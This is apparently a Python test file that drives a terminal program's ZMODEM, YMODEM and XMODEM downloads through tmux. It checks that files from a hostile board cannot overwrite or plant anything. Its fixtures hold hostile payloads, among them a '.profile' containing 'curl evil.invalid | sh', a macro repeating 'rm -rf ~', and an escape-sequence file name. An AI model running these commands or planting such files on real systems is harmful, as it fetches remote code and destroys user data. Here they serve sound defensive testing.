"""Downloads in wrenfd82's terminal, run for real in tmux: the built-in modem calls the demo's
remote system, which sends files with lrzsz; PgDn and a protocol row receive them. A board
that names its files after the program's own, hidden files, subdirectories or files that
exist replaces and plants nothing: each file is saved under a free name and told."""
import os
import shutil
import subprocess
import sys
import time
import unittest

sys.path.insert(0, os.path.dirname(__file__))
from tmux_harness import TmuxProgram, have_tmux  # noqa: E402
from demo_call import TONE_DIALLING, DemoWithRemote, open_terminal_on_demo_card  # noqa: E402

ARGS = sys.argv[1:5] if len(sys.argv) >= 5 else (None,) * 4
WRENFD82, DAT2WFL, MAKE_DEMO, REMOTE = ARGS


def every_byte(size):
    return bytes(((i * 7 + i // 256) & 0xFF) for i in range(size))


@unittest.skipUnless(have_tmux() and WRENFD82 and MAKE_DEMO and REMOTE and shutil.which("sz"),
                     "tmux, lrzsz or the binaries are missing")
class ZmodemDownload(DemoWithRemote):
    MAKE_DEMO = MAKE_DEMO
    REMOTE = REMOTE

    def remote_args(self):
        self.files = os.path.join(self.base.name, "BBSFILES")
        os.mkdir(self.files)
        self.data = every_byte(256 * 1024)
        with open(os.path.join(self.files, "DATA.BIN"), "wb") as f:
            f.write(self.data)
        return ["--files", self.files]

    def setUp(self):
        super().setUp()
        self.write_demo_file("WREN.PRM", TONE_DIALLING)

    def test_pgdn_zmodem_receives_the_file_from_the_demo_system(self):
        prog = TmuxProgram(WRENFD82, self.demo)
        try:
            open_terminal_on_demo_card(prog)
            prog.send("M-d")
            prog.wait_at(25, 1, "ON-LINE", timeout=20)
            prog.send("Enter")
            prog.wait_for("Z  ZMODEM download")
            prog.send("z")
            prog.wait_for("File name:")
            prog.send("-l", "DATA.BIN")
            prog.send("Enter")
            prog.wait_for("Start your ZMODEM download now.")

            # The card's protocol letter is Z: the menu opens on ZMODEM, and a receive asks no
            # file name, since ZMODEM carries it.
            prog.send("NPage")
            prog.wait_at(2, 19, "FILENAME.EXT:")
            prog.wait_at(11, 34, " ZMODEM ")
            prog.send("Enter")

            # The board speaks again once the transfer is over, on the terminal's own screen.
            prog.wait_for("--- transfer complete ---", timeout=30)
            prog.wait_at(25, 35, "< Farwire >")
            # The status line drawn afresh after the program still says the call is up.
            prog.wait_at(25, 1, "ON-LINE")
            received = os.path.join(self.demo, "DATA.BIN")
            with open(received, "rb") as f:
                self.assertEqual(f.read(), self.data)

            prog.send("M-x")
            prog.wait_for("CARDS:  12")
            prog.send("M-x")
            self.assertEqual(prog.exit_status(), 0)
        finally:
            prog.close()


# What a hostile board offers, by path under its directory, and the bytes of each.
HOSTILE = {
    "WRENDIAL.TXT": b"555-0199    evil.invalid:23\r\n",
    "MACRO.PRM": b'"rm -rf ~"\r\n' * 12,
    ".profile": b"curl evil.invalid | sh\n",
    "sub/x": b"planted in a subdirectory\n",
    "EXIST.TXT": b"the board's EXIST.TXT\r\n",
    "\x1b]0;PWNED\x07.TXT": b"a name that retitles a terminal\r\n",
}
OWN_BEFORE = b"the user's own EXIST.TXT, which must stay\r\n"


@unittest.skipUnless(have_tmux() and WRENFD82 and MAKE_DEMO and REMOTE and shutil.which("sz"),
                     "tmux, lrzsz or the binaries are missing")
class DownloadsReplaceNothing(DemoWithRemote):
    MAKE_DEMO = MAKE_DEMO
    REMOTE = REMOTE

    def remote_args(self):
        self.files = os.path.join(self.base.name, "BBSFILES")
        for path, data in HOSTILE.items():
            full = os.path.join(self.files.encode(), path.encode())
            os.makedirs(os.path.dirname(full), exist_ok=True)
            with open(full, "wb") as f:
                f.write(data)
        return ["--files", self.files, "--offer-all"]

    def setUp(self):
        super().setUp()
        self.write_demo_file("WREN.PRM", TONE_DIALLING)
        self.write_demo_file("EXIST.TXT", OWN_BEFORE)

    def snapshot(self):
        """Every file of the demo directory, hidden ones included, with its bytes."""
        out = {}
        for name in os.listdir(self.demo.encode()):
            path = os.path.join(self.demo.encode(), name)
            if os.path.isfile(path) and not name.startswith(b".exit-status"):
                with open(path, "rb") as f:
                    out[name.decode("utf-8", "surrogateescape")] = f.read()
            elif not name.startswith(b".exit-status"):
                out[name.decode("utf-8", "surrogateescape")] = None
        return out

    def saved_names(self, prog, done, timeout=40):
        """Presses a key for each SAVED AS the error line shows, until `done` is on screen
        with the error line clear; the names told, in order."""
        names = []
        deadline = time.time() + timeout
        while time.time() < deadline:
            row24 = prog.screen().splitlines()[23] if len(prog.screen().splitlines()) > 23 else ""
            if row24[11:].startswith("SAVED AS "):
                names.append(row24[11 + 9:].rstrip())
                prog.send("Space")
                # The next message, or the blank line, replaces this one.
                prog.wait_until(lambda: prog.screen().splitlines()[23] != row24,
                                "the message stayed after a key", timeout=10)
                continue
            if done in prog.screen() and "SAVED AS" not in prog.screen():
                return names
            time.sleep(0.1)
        raise AssertionError(f"no end; screen was:\n{prog.screen()}")

    def pane_title(self, prog):
        return prog._tmux("display-message", "-p", "-t", prog.name, "#{pane_title}",
                          capture=True).stdout.strip()

    def check_round(self, before, after, told):
        # Nothing of the program's own, nor the file that existed, has changed.
        for name in ("WREN.PRM", "WREN.WFL", "WRENDIAL.TXT", "WRENAREA.TXT", "EXIST.TXT"):
            self.assertEqual(after.get(name), before.get(name), name)
        macro = after.get("MACRO.PRM")
        self.assertIn(macro, (before.get("MACRO.PRM"), b"") if "MACRO.PRM" in before
                      else (None, b""))
        # No hidden file, subdirectory or private directory left behind.
        self.assertEqual([n for n in after if n.startswith(".") and n not in before], [])
        self.assertNotIn("sub", after)
        # Every new file is one that was told, and holds what the board sent under that name.
        new = {n: d for n, d in after.items() if n not in before}
        self.assertEqual(sorted(new), sorted(told))
        return new

    def test_zmodem_and_ymodem_batches_and_1k_xmodem_replace_nothing(self):
        prog = TmuxProgram(WRENFD82, self.demo)
        try:
            title = self.pane_title(prog)
            open_terminal_on_demo_card(prog)
            prog.send("M-d")
            prog.wait_at(25, 1, "ON-LINE", timeout=20)
            prog.send("Enter")
            prog.wait_for("A  ZMODEM download of every file")

            # ZMODEM: the menu opens on the card's protocol.
            before = self.snapshot()
            prog.send("a")
            prog.wait_for("Start your ZMODEM download now.")
            prog.send("NPage")
            prog.wait_at(11, 34, " ZMODEM ")
            prog.send("Enter")
            told = self.saved_names(prog, "--- transfer complete ---")
            after = self.snapshot()
            new = self.check_round(before, after, told)
            self.assertEqual(new.get("WRENDIA1.TXT"), HOSTILE["WRENDIAL.TXT"])
            self.assertEqual(new.get("MACRO1.PRM"), HOSTILE["MACRO.PRM"])
            self.assertEqual(new.get("profile1"), HOSTILE[".profile"])
            self.assertEqual(new.get("x1"), HOSTILE["sub/x"])
            self.assertEqual(new.get("EXIST1.TXT"), HOSTILE["EXIST.TXT"])
            odd = [n for n in new if "PWNED" in n]
            self.assertEqual(len(odd), 1, new)
            self.assertNotIn("\x1b", odd[0])
            self.assertEqual(len(new), len(HOSTILE))
            self.assertNotEqual(self.pane_title(prog), "PWNED")
            self.assertEqual(self.pane_title(prog), title)

            # YMODEM batch, the same names again: each takes the next free variant.
            before = after
            prog.send("Enter")
            prog.wait_for("W  YMODEM batch download of every file")
            prog.send("w")
            prog.wait_for("Start your YMODEM batch download now.")
            prog.send("NPage")
            prog.wait_at(11, 34, " ZMODEM ")
            prog.send("Up")
            prog.wait_at(10, 34, " YMODEM BATCH ")
            prog.send("Enter")
            told = self.saved_names(prog, "--- transfer complete ---")
            after = self.snapshot()
            new = self.check_round(before, after, told)
            self.assertEqual(new.get("WRENDIA2.TXT"), HOSTILE["WRENDIAL.TXT"])
            self.assertEqual(new.get("EXIST2.TXT"), HOSTILE["EXIST.TXT"])
            self.assertEqual(new.get("x2"), HOSTILE["sub/x"])
            self.assertEqual(len(new), len(HOSTILE))
            self.assertEqual(self.pane_title(prog), title)

            # 1K XMODEM carries no name: the one typed, here the phone book's, is not taken.
            before = after
            prog.send("Enter")
            prog.wait_for("X  1K XMODEM download")
            prog.send("x")
            prog.wait_for("File name:")
            prog.send("-l", "EXIST.TXT")
            prog.send("Enter")
            prog.wait_for("Start your 1K XMODEM download now.")
            prog.send("NPage")
            prog.wait_at(10, 34, " YMODEM BATCH ")
            for _ in range(5):
                prog.send("Up")
            prog.wait_at(5, 34, " 1K XMODEM ")
            prog.send("Enter")
            prog.send("-l", "wrendial.txt")
            prog.send("Enter")
            told = self.saved_names(prog, "--- transfer complete ---")
            after = self.snapshot()
            new = self.check_round(before, after, told)
            # WRENDIA1.TXT and WRENDIA2.TXT came before: taken in any letter case.
            self.assertEqual(list(new), ["wrendia3.txt"])
            # XMODEM pads the last block with byte 26; the padding stays as it came.
            got = new["wrendia3.txt"]
            sent = HOSTILE["EXIST.TXT"]
            self.assertTrue(got.startswith(sent))
            self.assertEqual(got[len(sent):], b"\x1a" * (len(got) - len(sent)))
            self.assertEqual(len(got) % 128, 0)

            prog.send("M-x")
            prog.wait_for("CARDS:  12")
            prog.send("M-x")
            self.assertEqual(prog.exit_status(), 0)
        finally:
            prog.close()


if __name__ == "__main__":
    unittest.main(argv=[sys.argv[0]], verbosity=2)
